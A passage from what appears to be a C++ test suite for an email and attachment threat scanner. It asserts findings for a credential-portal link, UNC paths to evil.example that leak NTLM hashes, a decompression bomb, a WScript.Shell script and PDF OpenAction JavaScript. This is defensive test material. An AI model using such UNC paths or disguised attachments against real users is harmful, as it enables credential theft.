      url("Page 1 annot 10", link_pdf.links[9], "warning", {"path looks like a credential portal (matched 'signin')"}),
      url("Page 1 annot 11", link_pdf.links[10], "info", {}),
      {"links.pdf", "SubmitForm", "critical", "Page 1 annot 12", link_pdf.submit,
       {"form submission to URL", "non-HTTPS", "low-reputation TLD (.xyz)"}},
  };
  // The shares, the stream bomb, the script and the PDF's JavaScript.
  kinds.push_back({"(message)", "UNC path to external host (NTLM credential exposure)", "critical", "HTML body",
                   "2 occurrence(s): \\\\evil.example\\share  |  file://203.0.113.9/share/logo.png",
                   {"Host: evil.example",
                    "Windows authenticates automatically when this renders, sending the user's NTLM hash to the host",
                    "Host: 203.0.113.9"}});
  // The link goes on to plan.doc, but the finding names only host and share. "fileserver" has no
  // dot, so it counts as internal and is "info", unlike the two hosts above.
  kinds.push_back({"(message)", "UNC path to internal host", "info", "HTML body", "\\\\fileserver\\docs",
                   {"Host: fileserver",
                    "Single-label or private-range host - links to an internal file server are ordinary and this is "
                    "reported for completeness, not as a threat"}});
  // The ratio uses the limit, 67108864, and not the true expanded size, because the check stopped
  // there and cannot know the rest. That is why the text says "at least", while the 7-Zip bomb
  // quotes its declared total.
  kinds.push_back({"zeros.gz", "Decompression bomb suspected", "critical", "whole file",
                   fmt::format("{} compressed bytes expanded past the 64 MiB inspection limit (at least {}:1, and it had "
                               "not finished). Decompression was STOPPED, so whatever lies past that point was NOT "
                               "examined.",
                               gz_bomb.size(), 67108864 / gz_bomb.size()),
                   {"a ratio this high is not a document - it is either a bomb or a disk image somebody compressed",
                    "do not unpack it on a workstation; the classic form is 42 KB reaching petabytes"}});
  // The script writes 'WScript.Shell', but the detail gives the matched name in lower case.
  kinds.push_back({"setup.js", "Script executes dynamic content", "warning", "whole file",
                   "setup.js executes content built at run time (wscript.shell)",
                   {"what actually runs cannot be read off the file"}});
  kinds.push_back({"statement.pdf", "JavaScript", "warning", "Catalog /OpenAction", "app.alert(1)",
                   {"app.alert: pops a dialog the script controls. Phishing PDFs use it to imitate Adobe / OS prompts; "
                    "benign forms use it for validation messages."}});
  if (sample_message) {
    kinds.push_back({"Attachment.zip", "Content does not match extension", "critical", "Attachment.zip",
                     "named .zip (which implies ZIP container) but the bytes are a 7-Zip archive",
                     {"the extension is what the recipient sees and the content is what runs",
                      "a deliberate mismatch is disguise, not a mislabelled export"}});
    // The archive is 3750 bytes long, yet it places its header at offset 702778, so there is no
    // member list to read. The finding must say so and not pass for an empty archive.
    kinds.push_back({"Attachment.zip", "Container NOT fully examined", "warning", "Attachment.zip",
                     "7-Zip header could not be read (the header lies past the end of the archive (146 bytes at offset "
                     "702778 of 3750)) - NOT examined",
                     {"the findings above are partial",
                      "the rest of this attachment was NOT examined and is NOT a clean result"}});
  }
  // Taken by reference because the loop may add a line to k.flags, and both the search and the
  // drawn-text check need the completed list.
  for (Drawn& k : kinds) {
    SCOPED_TRACE(k.filename + ": " + k.title + " @ " + k.location);
    // A finding that says the attachment was not read to its end carries
    // the partly-examined line last (the scan adds it where the check did
    // not).
    threat_findings::ThreatFindingItem probe;
    // Only the title and the explanation are filled in; the other fields keep their defaults.
    probe.title = k.title;
    probe.explanation = k.flags;
    // The search for the line avoids adding it twice where the expected texts above already
    // include it.
    if (threat_findings::is_partial_finding(probe) &&
        std::find(k.flags.begin(), k.flags.end(), threat_findings::kPartlyExaminedLine) == k.flags.end())
      k.flags.emplace_back(threat_findings::kPartlyExaminedLine);
    std::optional<std::size_t> at;
    for (std::size_t i = 0; i < results->findings.size(); ++i) {
      const auto& f = results->findings[i];
      // All six fields must agree, so one changed word anywhere shows up as "no such finding". The
      // dump written earlier shows what the scan gave instead.
      if (f.filename == k.filename && f.item.title == k.title && f.item.location == k.location &&
          f.item.detail == k.detail && f.item.explanation == k.flags &&
          threat_findings::severity_word(f.item.severity) == k.severity)
        at = i;
    }
    ASSERT_TRUE(at) << "no such finding";
    const auto& texts = drawn[*at];
    // Each field must be drawn as a text of its own, equal to the expected string from start to
    // end and not merely contained in a longer one.
    for (const std::string& t : {k.severity, k.title, k.filename, k.detail, k.location})
      EXPECT_TRUE(texts.contains(t)) << "not drawn: " << t;
    // The explanation is looked for as one joined text, not line by line. A finding without lines,
    // such as the one for folders.7z, has nothing to look for.
    if (!k.flags.empty()) EXPECT_TRUE(texts.contains(joined(k.flags))) << "not drawn: " << joined(k.flags);
  }
  // The 7-Zip member that would not decompress, and the expansion it
  // stopped (with the reader's own words).
  bool member_not_read = false, partly = false;
  // Checked apart from the table because the detail quotes the decompressor's own error. Only the
  // text around that error is fixed here, so the beginnings and endings are compared.
  for (const auto& f : results->findings) {
    if (f.filename != "spoiled.7z") continue;
    member_not_read = member_not_read || (f.item.title == "Archive member NOT examined" && f.item.location == "7z / a.txt" &&
                                          f.item.detail.starts_with("the member could not be decompressed ("));
    partly = partly ||
             (f.item.title == "Archive contents PARTLY EXAMINED" && f.item.location == "whole archive" &&
              f.item.detail.starts_with("member extraction stopped early (") &&
              f.item.detail.ends_with("). The member list above is complete; the CONTENTS of the remaining members were "
                                      "NOT examined.") &&
              f.item.explanation ==
                  std::vector<std::string>{"an unsupported coder or a corrupt block stops expansion but not enumeration",
                                           std::string(threat_findings::kPartlyExaminedLine)});
  }
  EXPECT_TRUE(member_not_read);
  EXPECT_TRUE(partly);
  // Every row walked drew its finding's own lines.
  for (const auto& [at, texts] : drawn)
    for (const auto& t : detail_lines(results->findings[at]))
      EXPECT_TRUE(texts.contains(t)) << results->findings[at].item.title << ": " << t;
  // The annotation links are those poppler's pdfinfo lists.
  std::set<std::pair<int, std::string>> shown_links;
  // The PDF has a single page, so the page number is always 1. The "Page " prefix leaves out the
  // open action, which belongs to the catalog and is not a link annotation.
  for (const auto& f : results->findings)
    if (f.filename == "links.pdf" && f.item.title == "External URL" && f.item.location.starts_with("Page "))
      shown_links.emplace(1, f.item.detail);
  EXPECT_EQ(shown_links, pdfinfo_links(env.dir() / "links.pdf"));

  // The message after << is evaluated only when the check fails, that is when skips is not empty,
  // so front() is never called on an empty list.
  EXPECT_TRUE(results->skips.empty()) << results->skips.front().filename << ": " << results->skips.front().reason;
}
